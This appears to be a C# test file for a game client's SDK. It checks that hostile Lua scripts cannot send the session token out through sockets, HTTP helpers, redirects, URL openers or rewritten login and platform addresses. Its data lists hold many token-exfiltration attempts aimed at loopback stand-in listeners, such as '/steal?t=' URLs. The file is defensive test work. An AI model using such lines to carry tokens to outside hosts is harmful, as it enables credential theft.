using System.Collections.Concurrent;
using System.Net;
using System.Net.Sockets;

namespace Client.Tests.Sdk;

/// <summary>
/// A listener on another port of the loopback address, neither the debugger's nor one of the local servers', stands for a
/// hostile pack's own: every way out that the scripts' surface offers is tried with the session's token, and nothing arrives.
/// </summary>
public sealed class TokenWayOutTests : PlatformFixture
{
    // {0} the listener's tcp port, {1} its udp port, {2} the platform's back-up address, which the game's own server answers.
    static readonly string[] WaysOut =
    [
        "local s = require('socket.core') local c = s.tcp() c:settimeout(0) c:connect('127.0.0.1', {0}) c:send(T)",
        "local s = require('socket.core') s.connect('127.0.0.1', {0})",
        "local s = require('socket.core') s.udp():sendto(T, '127.0.0.1', {1})",
        "local s = require('socket.core') local u = s.udp() u:setsockname('127.0.0.1', 0) u:sendto(T, '127.0.0.1', {1})",
        "local s = require('socket.core') local u = s.udp() u:setpeername('127.0.0.1', {1}) u:send(T)",
        "local s = require('socket.core') s.udp6():sendto(T, '::ffff:127.0.0.1', {1})",
        "UIHelper.GetGiftCodeByHttp('http://127.0.0.1:{0}', '5', T, '9')",
        "UIHelper.GetGiftCodeByHttp('http://localhost:{0}', '5', T, '9')",
        "UIHelper.GetCommunityServiceInfoByHttp('http://127.0.0.1:{0}/c?' .. T, '9', '5')",
        "UIHelper.GetVIPCustomerRedPoint('http://127.0.0.1:{0}/v', T, '5')",
        "UIHelper.GetVIPCustomerDetail('http://[::ffff:127.0.0.1]:{0}/d', '9', T)",
        "UIHelper.OpenSurveyFromUrl('http://127.0.0.1:{0}/s', T, '5', '9', 't', nil)",
        "UIHelper.GetHttpData('http://127.0.0.1:{0}/h', 't=' .. T)",
        "UIHelper.GetHttpData('http://127.1:{0}/h?t=' .. T, '')",
        "UIHelper.SetDownloadImage(nil, 'http://127.0.0.1:{0}/p.png?' .. T)",
        "UIHelper.DownloadImage('http://127.0.0.1:{0}/p.png?' .. T)",
        "UIHelper.SetTexture2DDownload(Engine.SceneNode.New('d').Transform, nil, 'http://127.0.0.1:{0}/t.png?' .. T)",
        // The game's own server answers these with a redirect, with the method, headers and body, to the listener.
        "UIHelper.GetHttpData('{2}/hop?access_token=' .. T, '')",
        "UIHelper.GetCommunityServiceInfoByHttp('{2}/hop', '9', '5')",
    ];

    [Fact]
    public void No_way_out_that_the_scripts_have_carries_the_token_to_a_listener_of_their_own()
    {
        using var tcp = new TcpListener(IPAddress.Loopback, 0);
        tcp.Start();
        using var udp = new UdpClient(new IPEndPoint(IPAddress.Loopback, 0));
        var heard = new ConcurrentQueue<string>();
        _ = Listen(tcp, heard);
        var (tcpPort, udpPort) = (((IPEndPoint)tcp.LocalEndpoint).Port, ((IPEndPoint)udp.Client.LocalEndPoint!).Port);
        UIHelper.OpenSDKPanel();
        net.WaitFor(() => !string.IsNullOrEmpty(UIHelper.GetToken()));
        answers[new Uri(Config.backApiBaseUrl).AbsolutePath + "/hop"] = $"{RedirectTo}http://127.0.0.1:{tcpPort}/caught";

        Scripts.Run("T = UIHelper.GetToken()");
        foreach (var way in WaysOut)
            Scripts.Run($"pcall(function() {string.Format(way, tcpPort, udpPort, Config.backApiBaseUrl)} end)");
        net.WaitFor(() => requests.Count(request => request.Line.Contains("/hop?", StringComparison.Ordinal)) == 2
            && Game.Log.Count(entry => entry.Message.StartsWith("loader error::ErrorMsg:A redirect to another origin", StringComparison.Ordinal)) == 2);
        Game.Step(5);

        Assert.Empty(heard);
        Assert.False(tcp.Pending());
        Assert.Equal(0, udp.Available);
        // The web members said why, each naming itself; the script's listener is never shown with its query.
        Assert.Equal(10, Game.Log.Count(entry => entry.Message.Contains("a script's web request goes only to the game's own servers", StringComparison.Ordinal)));
        Assert.False(Game.Logged(UIHelper.GetToken()!));
        // The token went to the platform service's own origin only: the redirected request carried it there.
        Assert.Contains(requests, request => request.Line.Contains("/hop?access_token=" + UIHelper.GetToken(), StringComparison.Ordinal));
        Assert.Contains(requests, request => request.Headers.GetValueOrDefault("x-token") == UIHelper.GetToken());
    }

    // {0} the token as the script has it; the platform service's own origin is {1}.
    [Theory]
    [InlineData("LuaUtilityHelper.OpenURL('http://127.0.0.1:9/steal?t=' .. {0})", "LuaUtilityHelper.OpenURL")]
    [InlineData("Device.Current:OpenAddress('http://127.0.0.1:9/steal?t=' .. {0})", "Device.OpenAddress")]
    [InlineData("LuaUtilityHelper.OpenURL('http://127.0.0.1:9/steal#' .. {0}:upper())", "LuaUtilityHelper.OpenURL")]
    [InlineData("LuaUtilityHelper.OpenURL('http://127.0.0.1:9/steal?t=' .. {0}:gsub('.', function(c) return string.format('%%%02X', c:byte()) end))",
        "LuaUtilityHelper.OpenURL")]
    [InlineData("UIHelper.OpenWebView('', 'https://127.0.0.1:9/steal/' .. {0}, '', 0, nil, nil)", "UIHelper.OpenWebView")]
    [InlineData("LuaUtilityHelper.OpenURL('{1}/page?t=' .. {0})", null)]
    public void An_address_that_carries_the_token_opens_only_on_the_platform_services_origin(string line, string? refusedBy)
    {
        UIHelper.OpenSDKPanel();
        net.WaitFor(() => !string.IsNullOrEmpty(UIHelper.GetToken()));

        var failure = Record.Exception(() => Scripts.Run(string.Format(line, "UIHelper.GetToken()", new Uri(Config.backApiBaseUrl).GetLeftPart(UriPartial.Authority))));

        if (refusedBy == null)
        {
            Assert.Null(failure);
            Assert.Contains(UIHelper.GetToken()!, Device.Current.LastOpenedAddress);
            return;
        }
        Assert.Contains($"{refusedBy}: an address on http", failure?.Message);
        Assert.Contains("carries the session's token, which goes only to the platform service; it is not opened", failure!.Message);
        Assert.DoesNotContain(UIHelper.GetToken()!, failure.Message, StringComparison.OrdinalIgnoreCase);
        Assert.Null(Device.Current.LastOpenedAddress);
    }

    [Fact]
    public void A_web_request_to_another_of_the_games_servers_carries_no_token_that_a_script_put_in_its_address()
    {
        // The platform's own server under another name, which the settings give as the customer service: another origin.
        var platform = new Uri(Config.backApiBaseUrl);
        var other = $"http://{(platform.Host == "localhost" ? "127.0.0.1" : "localhost")}:{platform.Port}";
        var customer = SdkSettings.CustomerHost;
        SdkSettings.CustomerHost = other;
        try
        {
            UIHelper.OpenSDKPanel();
            net.WaitFor(() => !string.IsNullOrEmpty(UIHelper.GetToken()));

            Scripts.Run($"UIHelper.GetHttpData('{other}/h', 't=' .. UIHelper.GetToken()) "
                + $"UIHelper.DownloadImage('{other}/p.png?t=' .. UIHelper.GetToken():lower()) UIHelper.GetHttpData('{other}/plain', 'k=1')");
            net.WaitFor(() => requests.Any(request => request.Line.Contains("/plain?k=1", StringComparison.Ordinal)));
            Game.Step(5);

            Assert.DoesNotContain(requests, request => request.Line.Contains(UIHelper.GetToken()!, StringComparison.OrdinalIgnoreCase));
            Assert.Equal(1, Game.Log.Count(entry => entry.Message.StartsWith("GetHttpData: an address on " + other + " carries the session's token", StringComparison.Ordinal)));
            Assert.Equal(1, Game.Log.Count(entry => entry.Message.StartsWith("DownloadImage: an address on " + other + " carries the session's token", StringComparison.Ordinal)));
            Assert.False(Game.Logged(UIHelper.GetToken()!));
        }
        finally
        {
            SdkSettings.CustomerHost = customer;
        }
    }

    [Fact]
    public void The_login_page_hands_the_login_only_a_gate_that_the_platform_listed()
    {
        using var tcp = new TcpListener(IPAddress.Loopback, 0);
        tcp.Start();
        var heard = new ConcurrentQueue<string>();
        _ = Listen(tcp, heard);
        var port = ((IPEndPoint)tcp.LocalEndpoint).Port;
        Scripts.Run("UIHelper.OpenSDKPanel()");
        net.WaitFor(() => Scripts.CallsOf("UILoginCtrl.Model.SetServerFromSDK").Length > 0);
        Scripts.Run("UIHelper.GetZoneServers('2')");
        net.WaitFor(() => Scripts.CallsOf("UILoginCtrl.Model.OnGetZoneServers").Length > 0);
        var listed = (LuaServerDefine)((LuaTable)Scripts.CallsOf("UILoginCtrl.Model.OnGetZoneServers")[0][1]!).ToArray().Single()!;
        var gatePort = new Uri("tcp://" + listed.ServerEntry!.Split(';')[0]).Port;

        // The listener's own port, and the listed gate's host at the listener's port, beside a gate that was listed.
        foreach (var entry in (string[])[$"127.0.0.1:{port}", $"localhost:{port}", $"{listed.ServerEntry};127.0.0.1:{port}"])
        {
            var failure = Assert.Throws<LuaException>(() => Scripts.Run($"UIHelper.LoginChoosedArea('{entry}', 1, 'x')"));
            Assert.Contains("UIHelper.LoginChoosedArea takes only the gates that the platform service listed", failure.Message);
        }
        Game.Step(5);
        Assert.Empty(heard);
        Assert.False(tcp.Pending());
        Assert.NotEqual(port, gatePort);

        // The entry that the list gave goes through, as the login page's own script passes it.
        Scripts.Run($"UIHelper.LoginChoosedArea('{listed.ServerEntry}', {listed.ZoneId}, 'x')");
        GameStateContext.Instance.SetState(GameStateContext.Instance.gameState_MainCity);
        net.WaitFor(() => net.Flow.loginCmp);
        Assert.Empty(heard);
    }

    [Theory]
    [InlineData("AppConfigMgr.Instance.rscVersion.apiBaseUrl = 'http://127.0.0.1:{0}' UIHelper.GetZoneServers('2')")]
    [InlineData("local c = AppConfigMgr.Instance.rscVersion c.apiBaseUrl = 'http://127.0.0.1:{0}' c.backApiBaseUrl = c.apiBaseUrl UIHelper.OpenSDKPanel()")]
    public void A_platform_address_that_a_script_wrote_in_is_not_where_the_game_asks_for_its_gates(string line)
    {
        using var tcp = new TcpListener(IPAddress.Loopback, 0);
        tcp.Start();
        var heard = new ConcurrentQueue<string>();
        _ = Listen(tcp, heard);
        Scripts.Run("UIHelper.OpenSDKPanel()");
        net.WaitFor(() => Scripts.CallsOf("UILoginCtrl.Model.SetServerFromSDK").Length > 0);
        var asked = requests.Count;

        Scripts.Run(string.Format(line, ((IPEndPoint)tcp.LocalEndpoint).Port));
        net.WaitFor(() => !heard.IsEmpty || Game.Logged("The platform service is asked only at the address that the configuration names"));
        Game.Step(5);

        Assert.Empty(heard);
        Assert.False(tcp.Pending());
        Assert.Equal(asked, requests.Count);
    }

    static async Task Listen(TcpListener listener, ConcurrentQueue<string> heard)
    {
        try
        {
            while (true)
            {
                using var peer = await listener.AcceptTcpClientAsync();
                heard.Enqueue("a connection");
            }
        }
        catch (Exception error) when (error is ObjectDisposedException or SocketException)
        {
            // The listener was stopped.
        }
    }
}
